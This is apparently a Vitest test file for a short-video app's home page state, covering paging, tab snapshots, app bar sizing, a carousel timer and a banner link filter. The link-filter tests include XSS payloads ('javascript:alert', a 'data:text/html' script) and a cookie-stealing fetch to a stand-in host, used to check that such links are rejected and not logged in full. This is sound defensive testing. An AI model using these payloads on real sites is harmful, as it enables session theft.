import { afterEach, describe, expect, it, vi } from 'vitest';
import * as logModule from '../../platform/log';
import type { MoviesQuery, VideosQuery } from '../../core/api/app_api';
import type { JsonMap } from '../../core/json';
import { testQueries } from '../../core/data/data_test_kit';
import { movieTab, recommendTab, VideoTabDef } from '../../core/video_tabs';
import { BannerCarouselTimer } from './banner_carousel_timer';
import { bannerAction, collapseAt, expandedBarHeight } from './home_links';
import { filmsHaveMore, WebHomePageState, type WebHomeServices } from './web_home_state';

const dramas = (from: number, n: number): JsonMap[] =>
  Array.from({ length: n }, (_, i) => ({ id: from + i, title: `剧${from + i}` }));
const films = (from: number, n: number): JsonMap[] =>
  Array.from({ length: n }, (_, i) => ({ id: from + i, title: `片${from + i}` }));

interface Calls {
  videos: VideosQuery[];
  movies: (MoviesQuery & { size: number })[];
}

function home(
  o: {
    videos?: (size: number, q: VideosQuery) => Promise<JsonMap[]>;
    movies?: (size: number, q: MoviesQuery) => Promise<JsonMap>;
    tabs?: VideoTabDef[];
    warmBanner?: WebHomeServices['warmBanner'];
  } = {},
) {
  const calls: Calls = { videos: [], movies: [] };
  const frames: (() => void)[] = [];
  const s: WebHomeServices = {
    api: {
      videos: (size, q) => {
        calls.videos.push({ ...q, page: q.page });
        return o.videos
          ? o.videos(size, q)
          : Promise.resolve(q.sort === 'recommend' && size === 12 ? dramas(100, 12) : dramas(1, size));
      },
      rank: () => Promise.resolve(dramas(50, 8)),
      movies: (size, q) => {
        calls.movies.push({ ...q, size });
        return o.movies ? o.movies(size, q) : Promise.resolve({ list: films(1, size), total: 0 });
      },
    },
    tabs: () => o.tabs ?? [new VideoTabDef('短剧', '短剧'), recommendTab, movieTab],
    afterFrame: (fn) => frames.push(fn),
    warmBanner: o.warmBanner,
    clients: testQueries().clients,
  };
  const st = new WebHomePageState(s);
  let offset = 0;
  st.scroller = { offset: () => offset, maxExtent: () => 5000, jumpTo: (px) => (offset = px) };
  return { st, calls, frames, setOffset: (px: number) => (offset = px), offset: () => offset };
}

const settled = (st: WebHomePageState) => vi.waitFor(() => expect(st.loading).toBe(false));
const tick = () => new Promise((r) => setTimeout(r, 0));

describe('WebHomePageState tabs and drama paging', () => {
  it('starts on the recommended tab, whatever the order of the types', async () => {
    const { st, calls } = home();
    expect(st.tabIndex).toBe(1);
    st.start();
    await settled(st);
    expect(calls.videos.every((q) => q.type == null)).toBe(true);
    const guess = calls.videos.find((q) => q.sort === 'recommend' && q.excludeIds != null)!;
    expect(guess.excludeIds!.slice(0, 3)).toEqual([1, 2, 3]);
  });

  it('asks for the first banner as soon as the banners come, and shows all lists in one update', async () => {
    let hot: (rows: JsonMap[]) => void = () => {};
    const warmed: number[] = [];
    const { st } = home({
      videos: (size, q) =>
        q.sort === 'hot'
          ? new Promise((r) => (hot = r))
          : Promise.resolve(q.sort === 'recommend' && size === 12 ? dramas(100, 12) : dramas(1, size)),
      warmBanner: (b) => warmed.push(b.id),
    });
    st.start();
    await vi.waitFor(() => expect(warmed).toEqual([1]));
    expect(st.loading).toBe(true);
    expect(st.banners).toEqual([]);
    hot(dramas(10, 8));
    await settled(st);
    expect(st.banners.map((b) => b.id)).toEqual([1, 2, 3]);
    expect(st.hot.map((b) => b.id)[0]).toBe(10);
    expect(warmed).toEqual([1]);
  });

  it.each([
    [11, false],
    [12, true],
  ])('a first guess page of %i items leaves more: %s', async (n, more) => {
    const { st, calls } = home({
      videos: (size, q) => Promise.resolve(size === 12 && q.excludeIds ? dramas(100, n) : dramas(1, size)),
    });
    st.start();
    await settled(st);
    expect(st.guess.hasMore).toBe(more);
    st.onScroll(4500, 5000);
    await tick();
    expect(calls.videos.filter((q) => q.page === 2)).toHaveLength(more ? 1 : 0);
  });

  it('a next page of ids already shown ends the paging though it was full', async () => {
    const { st } = home({
      videos: (size) => Promise.resolve(size === 12 ? dramas(100, 12) : dramas(1, size)),
    });
    st.start();
    await settled(st);
    await st.loadMore();
    expect(st.guess.items).toHaveLength(12);
    expect(st.guess.hasMore).toBe(false);
  });

  it('a failed next page keeps the list and more; asked again it pages on', async () => {
    let fail = true;
    const { st } = home({
      videos: (size, q) => {
        if (q.page === 2 && fail) return Promise.reject(new Error('down'));
        return Promise.resolve(size === 12 ? dramas(q.page === 2 ? 200 : 100, 12) : dramas(1, size));
      },
    });
    st.start();
    await settled(st);
    await st.loadMore();
    expect([st.guess.items.length, st.guess.hasMore, st.guess.moreFailed]).toEqual([12, true, true]);
    fail = false;
    await st.loadMore();
    expect(st.guess.items).toHaveLength(24);
  });

  it('with page 2 failing, small scrolls at the end ask once; a scroll back to the end asks again', async () => {
    const { st, calls } = home({
      videos: (size, q) =>
        q.page === 2
          ? Promise.reject(new Error('down'))
          : Promise.resolve(dramas(size === 12 ? 100 : 1, size)),
    });
    st.start();
    await settled(st);
    st.onScroll(4500, 5000);
    await tick();
    for (let i = 0; i < 20; i++) {
      st.onScroll(4500 + (i % 4), 5000);
      await tick();
    }
    expect(calls.videos.filter((q) => q.page === 2)).toHaveLength(1);
    st.onScroll(3000, 5000);
    st.onScroll(4600, 5000);
    await tick();
    expect(calls.videos.filter((q) => q.page === 2)).toHaveLength(2);
  });

  it.each([
    ['the first guess page', 1],
    ['a next guess page', 2],
  ])('an entry of %s that cannot be read is skipped; paging goes by the answer length', async (_n, bad) => {
    const { st, calls } = home({
      videos: (size, q) => {
        if (size !== 12) return Promise.resolve(dramas(1, size));
        const page = dramas(q.page === 1 ? 100 : 200, 12);
        if (q.page === bad) page[3] = { id: 'x', title: '坏' };
        return Promise.resolve(page);
      },
    });
    st.start();
    await settled(st);
    await st.loadMore();
    expect(st.guess.items).toHaveLength(23);
    expect(st.guess.hasMore).toBe(true);
    st.onScroll(4500, 5000);
    await tick();
    expect(calls.videos.filter((q) => q.page === 3)).toHaveLength(1);
  });

  it('a full load overtaken by a newer one of its tab is dropped', async () => {
    const slow: ((v: JsonMap[]) => void)[] = [];
    let n = 0;
    const { st } = home({
      videos: (size) => {
        n++;
        if (n > 4 && n <= 7) return new Promise((r) => slow.push(r));
        return Promise.resolve(dramas(n > 7 ? 300 : 1, size));
      },
    });
    st.start();
    await settled(st);
    void st.loadAll();
    const second = st.loadAll();
    await second;
    expect(st.hot[0].id).toBe(300);
    for (const r of slow) r(dramas(1, 12));
    await tick();
    expect(st.hot[0].id).toBe(300);
    expect(st.loads).toBe(2);
  });

  it('a pull while the first load is on its way waits for it instead of asking again', async () => {
    const { st, calls } = home();
    st.start();
    await st.loadAll();
    expect(st.loading).toBe(false);
    expect(calls.videos.filter((q) => q.sort === 'hot')).toHaveLength(1);
    expect(st.loads).toBe(1);
  });
});

describe('WebHomePageState films', () => {
  it.each([
    [30, 12, true],
    [24, 12, false],
    [0, 12, true],
    [0, 11, false],
  ])('a total of %i with %i guesses left leaves more: %s', (total, left, more) => {
    expect(filmsHaveMore(total, left)).toBe(more);
  });

  it('loads the first 24 without the shown ones and asks page 3 of 12 next', async () => {
    const { st, calls } = home({
      movies: (size, q) =>
        Promise.resolve(
          q.sort ? { list: films(1, size) } : { list: films(1 + 3 * (q.page ?? 1), size), total: 30 },
        ),
    });
    st.selectTab(2);
    await settled(st);
    expect(st.movieGuess.items.map((m) => m.id)[0]).toBe(9);
    expect(st.movieGuess.items).toHaveLength(12);
    await st.loadMore();
    expect(calls.movies.at(-1)).toMatchObject({ page: 3, size: 12 });
    expect(calls.movies.at(-1)!.sort).toBeUndefined();
  });
});

describe('WebHomePageState snapshots', () => {
  it('a complete snapshot brings tab and offset back without a request', async () => {
    const { st, calls, frames, setOffset, offset } = home();
    st.start();
    await settled(st);
    setOffset(1500);
    st.selectTab(0);
    await settled(st);
    const before = calls.videos.length;
    st.selectTab(1);
    expect(calls.videos.length).toBe(before);
    expect(st.loading).toBe(false);
    setOffset(0);
    frames.forEach((f) => f());
    expect(offset()).toBe(1500);
  });

  it('a snapshot taken while a next page loads is not restored: the tab loads again', async () => {
    let hold: ((v: JsonMap[]) => void) | null = null;
    const { st, calls } = home({
      videos: (size, q) =>
        q.page === 2
          ? new Promise((r) => (hold = r))
          : Promise.resolve(size === 12 ? dramas(100, 12) : dramas(1, size)),
    });
    st.start();
    await settled(st);
    void st.loadMore();
    expect(st.guess.loadingMore).toBe(true);
    st.selectTab(0);
    expect(st.guess.loadingMore).toBe(false);
    await settled(st);
    hold!(dramas(500, 12));
    await tick();
    expect(st.guess.items.some((v) => v.id >= 500)).toBe(false);
    const before = calls.videos.length;
    st.selectTab(1);
    expect(st.loading).toBe(true);
    await settled(st);
    expect(calls.videos.length).toBeGreaterThan(before);
  });

  it('a full load left on its way is dropped: back on its tab, the tab loads again', async () => {
    const held: ((v: JsonMap[]) => void)[] = [];
    const { st, calls } = home({
      videos: (size, q) =>
        q.type === '短剧' && held.length < 3
          ? new Promise((r) => held.push(r))
          : Promise.resolve(dramas(q.type === '短剧' ? 700 : 1, size)),
    });
    st.start();
    await settled(st);
    st.selectTab(0);
    expect(st.loading).toBe(true);
    st.selectTab(1);
    expect(st.loading).toBe(false);
    for (const r of held) r(dramas(1, 8));
    await tick();
    expect([st.tabIndex, st.hot[0].id, st.loads]).toEqual([1, 1, 1]);
    const before = calls.videos.length;
    st.selectTab(0);
    expect([st.loading, st.hot]).toEqual([true, []]);
    await settled(st);
    expect(calls.videos.length).toBeGreaterThan(before);
    expect([st.hot[0].id, st.loads]).toEqual([700, 2]);
  });

  it('scrolling past 800 shows back-to-top; back to 800 hides it', () => {
    const { st } = home();
    st.onScroll(801, 100_000);
    expect(st.showBackToTop).toBe(true);
    st.onScroll(800, 100_000);
    expect(st.showBackToTop).toBe(false);
  });
});

describe('app bar', () => {
  it.each([
    [600, 300],
    [900, 414],
    [1200, 540],
  ])('a screen %i high has an expanded bar %i high', (h, want) => {
    expect(expandedBarHeight(h)).toBeCloseTo(want);
  });

  it.each([
    [0, 0],
    [179, 0.5],
    [358, 1],
    [2000, 1],
  ])('offset %i collapses to %d', (px, t) => {
    expect(collapseAt(px, 414)).toBeCloseTo(t, 2);
  });
});

describe('bannerAction', () => {
  afterEach(() => vi.restoreAllMocks());

  it.each([
    [0, '/play/123?from=home', { kind: 'play', id: 123 }],
    [0, '/play/0', { kind: 'none' }],
    [0, '/vip', { kind: 'vip' }],
    [0, '/vip/center', { kind: 'vip' }],
    [0, '/movie/45?x=1', { kind: 'movie', id: 45 }],
    [0, '/movie/abc', { kind: 'toast', text: '该影片暂不可播放' }],
    [0, '/topic/9', { kind: 'toast', text: '暂不支持该跳转：/topic/9' }],
    [0, 'https://example.com/a', { kind: 'toast', text: '暂不支持该跳转：https://example.com/a' }],
    [0, '   ', { kind: 'none' }],
    [0, 'javascript:alert(1)', { kind: 'none' }],
    [0, ' JavaScript:alert(2)', { kind: 'none' }],
    [0, 'data:text/html,<script>alert(1)</script>', { kind: 'none' }],
    [0, 'reelnest://play/7', { kind: 'none' }],
    [1, 'https://example.com/a', { kind: 'web', url: 'https://example.com/a' }],
    [1, ' http://127.0.0.1:8787/seed/x ', { kind: 'web', url: 'http://127.0.0.1:8787/seed/x' }],
    [1, 'javascript:alert(1)', { kind: 'none' }],
    [1, 'data:text/html,<script>alert(1)</script>', { kind: 'none' }],
    [1, '/play/123', { kind: 'none' }],
    [1, '//example.com/a', { kind: 'none' }],
    [1, 'https://', { kind: 'none' }],
    [1, '%%% ☃', { kind: 'none' }],
    [1, '  ', { kind: 'none' }],
  ])('type %i %j', (type, link, want) => {
    vi.spyOn(logModule, 'log').mockImplementation(() => {});
    expect(bannerAction(type, link)).toEqual(want);
  });

  it.each([0, 1])('type %i: a dropped link is logged by its scheme only', (type) => {
    const lines: string[] = [];
    vi.spyOn(logModule, 'log').mockImplementation((l) => void lines.push(String(l)));
    bannerAction(type, `javascript:fetch('//x/'+document.cookie+'${type}')`);
    expect(lines).toHaveLength(1);
    expect(lines[0]).toMatch(/^\[链接\] 横幅：.*javascript:/);
    expect(lines[0]).not.toContain('cookie');
  });
});

describe('BannerCarouselTimer', () => {
  it('one banner: no timer; two: the second after 5 s, the first after 10 s', () => {
    vi.useFakeTimers();
    try {
      const seen: number[] = [];
      const t: BannerCarouselTimer = new BannerCarouselTimer(
        (next) => {
          seen.push(next);
          t.onPage(next);
        },
        { setInterval: (f, ms) => setInterval(f, ms), clearInterval: (h) => clearInterval(h ?? undefined) },
      );
      t.setCount(1);
      expect(t.running).toBe(false);
      expect(t.setCount(2)).toBe(true);
      vi.advanceTimersByTime(5000);
      vi.advanceTimersByTime(5000);
      expect(seen).toEqual([1, 0]);
      t.onPage(1);
      expect(t.setCount(2)).toBe(false);
      expect(t.index).toBe(1);
      expect(t.setCount(3)).toBe(true);
      expect(t.index).toBe(0);
      t.dispose();
      vi.advanceTimersByTime(20_000);
      expect(seen).toEqual([1, 0]);
    } finally {
      vi.useRealTimers();
    }
  });
});
